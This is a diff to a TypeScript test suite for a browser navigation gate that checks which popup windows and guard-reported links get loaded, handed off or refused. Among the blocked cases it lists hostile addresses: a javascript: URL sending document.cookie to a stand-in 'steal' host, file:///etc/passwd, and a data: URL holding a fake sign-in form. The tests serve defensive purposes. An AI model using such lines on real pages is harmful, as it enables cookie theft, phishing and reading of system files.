@@ -6,6 +6,7 @@ import { type GatedPage, NavigationGate } from "./navigation_gate.ts";
 import { guardBinding } from "./page_guard.ts";
 import type { EventName, EventParams } from "./protocol.ts";
 import { type Session, sessionOn } from "./session.ts";
+import { requestFor, type WindowRequest } from "./window_keeper.ts";
 
 const SESSION = "page-session";
 const FRAME_SESSION = "frame-session";
@@ -23,7 +24,7 @@ function gated() {
     loaderId: "answered-loader",
   }));
   const frameListeners: ((session: Session) => void)[] = [];
-  const windowListeners: ((address: string) => void)[] = [];
+  const windowListeners: ((request: WindowRequest) => void)[] = [];
   const decisions: string[] = [];
   const page: GatedPage = {
     ...sessionOn(protocol, SESSION),
@@ -35,7 +36,7 @@ function gated() {
       },
     },
     windows: {
-      onAddress: (listener) => {
+      onWindow: (listener) => {
         windowListeners.push(listener);
         return () => undefined;
       },
@@ -90,8 +91,8 @@ function gated() {
     inFrame,
     answers,
     navigated,
-    openWindow: (address: string) => {
-      for (const listener of windowListeners) listener(address);
+    openWindow: (request: WindowRequest) => {
+      for (const listener of windowListeners) listener(request);
     },
   };
 }
@@ -351,34 +352,34 @@ describe("the other ways in through the gate", () => {
     ],
     [
       "a page's window, allowed: its address is loaded into the view",
-      ({ emit }) =>
-        emit("Page.windowOpen", {
-          url: `${SITE}/popup`,
-          windowName: "_blank",
-          windowFeatures: [],
-          userGesture: true,
-        }),
+      ({ openWindow }) => openWindow(requestFor(`${SITE}/popup`)),
       [`${SITE}/popup`],
       1,
     ],
     [
-      "a window asked for by another origin's frame, refused: nothing loads",
-      ({ inFrame }) =>
-        inFrame("Page.windowOpen", {
-          url: `${BLOCKED}popup`,
-          windowName: "_blank",
-          windowFeatures: [],
-          userGesture: true,
-        }),
+      "a page's window, refused: nothing loads",
+      ({ openWindow }) => openWindow(requestFor(`${BLOCKED}popup`)),
       [`${BLOCKED}popup`],
       0,
     ],
     [
-      "a window without an address",
+      "a window for a payment address: handed off, never loaded",
+      ({ openWindow }) => openWindow(requestFor("alipays://win")),
+      ["alipays://win"],
+      0,
+    ],
+    [
+      "a window for a mail address: handed off, never loaded",
+      ({ openWindow }) => openWindow(requestFor("mailto:someone@site.example")),
+      ["mailto:someone@site.example"],
+      0,
+    ],
+    [
+      "the engine's note of a window a page asked for (the window, if the engine opens it, tells)",
       ({ emit }) =>
         emit("Page.windowOpen", {
-          url: "about:blank",
-          windowName: "",
+          url: `${SITE}/popup`,
+          windowName: "_blank",
           windowFeatures: [],
           userGesture: false,
         }),
@@ -386,23 +387,41 @@ describe("the other ways in through the gate", () => {
       0,
     ],
     [
-      "a window for a payment address: handed off, never loaded",
-      ({ emit }) =>
-        emit("Page.windowOpen", {
-          url: "alipays://win",
-          windowName: "",
-          windowFeatures: [],
-          userGesture: true,
-        }),
-      ["alipays://win"],
-      0,
-    ],
-    [
       "a window the engine opened by itself (a modified click, a drop)",
-      ({ openWindow }) => openWindow(`${SITE}/dropped`),
+      ({ openWindow }) => openWindow(requestFor(`${SITE}/dropped`)),
       [`${SITE}/dropped`],
       1,
     ],
+    ...[
+      "javascript:void(fetch('https://ad.example/steal?c='+document.cookie))",
+      "file:///etc/passwd",
+      "data:text/html,<form>sign in</form>",
+      "blob:https://ad.example/4d1a",
+      "chrome://settings",
+      "chrome://crash",
+      "devtools://devtools/bundled/inspector.html?ws=127.0.0.1:1/x",
+      "view-source:https://site.example/",
+      "about:blank",
+      "",
+    ].flatMap((address): [string, (gate: Gated) => void, string[], number][] => [
+      [
+        `a window for ${address || "no address"}: neither presented nor loaded`,
+        ({ openWindow }) => openWindow(requestFor(address)),
+        [],
+        0,
+      ],
+      [
+        `the guard's report of a link to ${address || "no address"}: neither presented nor loaded`,
+        ({ emit }) =>
+          emit("Runtime.bindingCalled", {
+            name: guardBinding,
+            payload: address,
+            executionContextId: 1,
+          }),
+        [],
+        0,
+      ],
+    ]),
     [
       "another origin's frame moving the top frame off the web",
       ({ inFrame }) =>
@@ -481,6 +500,56 @@ describe("the other ways in through the gate", () => {
       );
     });
   }
+
+  const blobs: [string, string, string[]][] = [
+    // name, the window's address, presented and then loaded as it is
+    ["the shown document's own", `blob:${SITE}/4d1a`, [`blob:${SITE}/4d1a`]],
+    ["another origin's", "blob:https://ad.example/4d1a", []],
+    ["an opaque origin's", "blob:null/4d1a", []],
+  ];
+  for (const [name, address, shown] of blobs)
+    it(`shows a window for a blob of ${name} only`, () => {
+      const { emit, openWindow, presented, navigated } = gated();
+      emit("Page.frameNavigated", {
+        frame: {
+          id: MAIN,
+          loaderId: "l",
+          url: `${SITE}/receipt`,
+          securityOrigin: SITE,
+          mimeType: "text/html",
+          domainAndRegistry: "",
+          secureContextType: "Secure",
+          crossOriginIsolatedContextType: "NotIsolated",
+          gatedAPIFeatures: [],
+        },
+        type: "Navigation",
+      });
+      openWindow(requestFor(address));
+      assert.deepEqual([presented, navigated()], [shown, shown]);
+    });
+
+  it("sends an allowed window's request as the page made it: a form's POST keeps its body", async () => {
+    const { openWindow, navigated, emit, protocol } = gated();
+    const headers = [
+      { name: "Content-Type", value: "application/x-www-form-urlencoded" },
+      { name: "Origin", value: SITE },
+    ];
+    const body = Buffer.from("name=Ana&amount=12").toString("base64");
+    openWindow({ address: `${SITE}/order`, method: "POST", headers, body });
+    await new Promise((resolve) => setImmediate(resolve));
+    const [oneTime] = navigated();
+    emit("Fetch.requestPaused", held("i1", oneTime as string, { networkId: "app-1" }));
+    emit(
+      "Fetch.requestPaused",
+      held("i2", `${SITE}/order`, { networkId: "app-1", redirectedRequestId: "i1" }),
+    );
+    // The page's own next request is its own again: nothing carried over.
+    emit("Fetch.requestPaused", held("i3", `${SITE}/next`, { networkId: "page-1" }));
+    assert.deepEqual(
+      protocol.sentOf("Fetch.continueRequest").map((sent) => sent.params),
+      [{ requestId: "i2", method: "POST", headers, postData: body }, { requestId: "i3" }],
+    );
+  });
 
   it("stops the engine when another origin's frame moves the top frame off the web", () => {
     const { protocol, inFrame } = gated();
